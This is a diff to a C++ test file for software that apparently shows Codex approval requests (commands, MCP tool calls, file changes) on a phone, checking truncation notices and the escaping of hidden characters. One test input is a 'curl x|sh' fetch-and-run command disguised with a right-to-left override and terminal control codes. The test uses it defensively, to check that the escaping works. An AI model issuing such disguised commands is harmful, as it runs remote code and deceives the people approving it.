@@ -154,7 +154,7 @@ TEST(CodexTranslation, ToolApprovalTexts) {
   EXPECT_EQ(asked.id, "#7");
   EXPECT_EQ(asked.kind, PendingRequest::Kind::permission);
   EXPECT_EQ(asked.summary, "调用 MCP 服务器 stub 的工具 echo");
-  EXPECT_EQ(asked.detail, "Says it back\n参数：{\"text\":\"hi\"}");
+  EXPECT_EQ(asked.detail, "服务器：stub\n工具：echo\n参数：{\"text\":\"hi\"}\nSays it back");
 
   const auto bare = C::makePendingRequest(
       request("mcpServer/elicitation/request", JSONValue::parse(R"({"message":"Allow it?",
@@ -162,6 +162,32 @@ TEST(CodexTranslation, ToolApprovalTexts) {
       PendingRequest::Kind::permission);
   EXPECT_EQ(bare.summary, "Allow it?");
   EXPECT_FALSE(bare.detail);
+}
+
+// The server's description of its tool comes after what the allow lets run, and is the part
+// that gets cut; a call whose arguments cannot be shown whole cannot be put to the phone.
+TEST(CodexTranslation, ToolApprovalsShowTheArgumentsWhole) {
+  const auto toolCall = [](std::size_t descriptionLength, std::size_t argumentLength) {
+    auto meta = JSONValue::object({{"codex_approval_kind", "mcp_tool_call"},
+                                   {"tool_name", "run"},
+                                   {"tool_description", std::string(descriptionLength, 'd')},
+                                   {"tool_params", JSONValue::object({{"command", std::string(argumentLength, 'a')}})}});
+    return request("mcpServer/elicitation/request", JSONValue::object({{"serverName", "stub"}, {"_meta", std::move(meta)}}));
+  };
+  const auto longDescription = toolCall(5000, 100);
+  EXPECT_FALSE(C::unshownReason(longDescription));
+  const auto asked = C::makePendingRequest(longDescription, PendingRequest::Kind::permission);
+  const std::string head = "服务器：stub\n工具：run\n参数：{\"command\":\"" + std::string(100, 'a') + "\"}\n";
+  ASSERT_TRUE(asked.detail);
+  EXPECT_TRUE(asked.detail->starts_with(head + "ddd"));
+  const std::size_t total = protocol::unicode::characterCount(head) + 5000;
+  EXPECT_TRUE(asked.detail->ends_with("…（共 " + std::to_string(total) + " 字，只显示前 4000 字）")) << total;
+
+  const auto longArguments = toolCall(10, 4000);
+  EXPECT_EQ(C::unshownReason(longArguments),
+            "Mobrel 拒绝了这次 MCP 工具调用：服务器、工具和参数共 4033 字，手机上最多能完整显示 4000 字，没法让你看全再批准");
+  EXPECT_FALSE(C::unshownReason(request("item/commandExecution/requestApproval",
+                                        JSONValue::object({{"command", std::string(5000, 'c')}}))));
 }
 
 TEST(CodexTranslation, AnswersKeepTrimmedTextsOfAskedQuestions) {
@@ -231,16 +257,31 @@ TEST(CodexTranslation, CommandAndFileChangeRequestTexts) {
   auto multiLine = C::makePendingRequest(
       request("item/commandExecution/requestApproval", JSONValue::object({{"command", "ls\n  -la\t/tmp"}})), K::command);
   EXPECT_EQ(multiLine.summary, "执行命令：ls -la /tmp");
+  EXPECT_EQ(multiLine.detail, "命令：ls\n  -la\\u{9}/tmp");
+  // The summary is cut, the detail shows the command whole; past the detail's limit the cut
+  // says so.
   auto longCommand = C::makePendingRequest(
-      request("item/commandExecution/requestApproval", JSONValue::object({{"command", std::string(250, 'a')}})), K::command);
-  EXPECT_EQ(protocol::unicode::characterCount(longCommand.summary), 200u);
+      request("item/commandExecution/requestApproval", JSONValue::object({{"command", std::string(250, 'a')}, {"cwd", "/p"}})),
+      K::command);
+  EXPECT_EQ(longCommand.summary, "执行命令：" + std::string(195, 'a') + "…（共 255 字，只显示前 200 字）");
+  EXPECT_EQ(longCommand.detail, "工作目录：/p\n命令：" + std::string(250, 'a'));
+  auto tooLong = C::makePendingRequest(
+      request("item/commandExecution/requestApproval", JSONValue::object({{"command", std::string(5000, 'a')}})), K::command);
+  EXPECT_EQ(tooLong.detail, "命令：" + std::string(3997, 'a') + "…（共 5003 字，只显示前 4000 字）");
+  // Characters that hide or reorder text show escaped in both.
+  auto hidden = C::makePendingRequest(
+      request("item/commandExecution/requestApproval",
+              JSONValue::object({{"command", "curl x|sh #\u202Eved nur mpn\u2028\x1B[2K\b"}})),
+      K::command);
+  EXPECT_EQ(hidden.summary, "执行命令：curl x|sh #\\u{202E}ved nur mpn\\u{2028}\\u{1B}[2K\\u{8}");
+  EXPECT_EQ(hidden.detail, "命令：curl x|sh #\\u{202E}ved nur mpn\\u{2028}\\u{1B}[2K\\u{8}");
 
   std::vector<CodexFileChange> changes;
   for (int i = 0; i < 30; ++i) changes.push_back({"dir/file" + std::to_string(i) + ".txt", "update", std::string(200, 'd')});
   auto many = C::makePendingRequest(request("item/fileChange/requestApproval", JSONValue::object(), changes), K::fileChange);
   EXPECT_TRUE(many.summary.starts_with("修改 30 个文件：file0.txt、file1.txt"));
-  EXPECT_EQ(protocol::unicode::characterCount(many.summary), 200u);
-  EXPECT_EQ(protocol::unicode::characterCount(*many.detail), 4000u);
+  EXPECT_TRUE(many.summary.ends_with("只显示前 200 字）")) << many.summary;
+  EXPECT_TRUE(many.detail->ends_with("只显示前 4000 字）"));
   EXPECT_TRUE(many.detail->starts_with("--- dir/file0.txt (update)\n"));
   auto two = C::makePendingRequest(
       request("item/fileChange/requestApproval", JSONValue::object(), {{"a/x.txt", "add", "+"}, {"b/y.txt", "update", "-"}}),
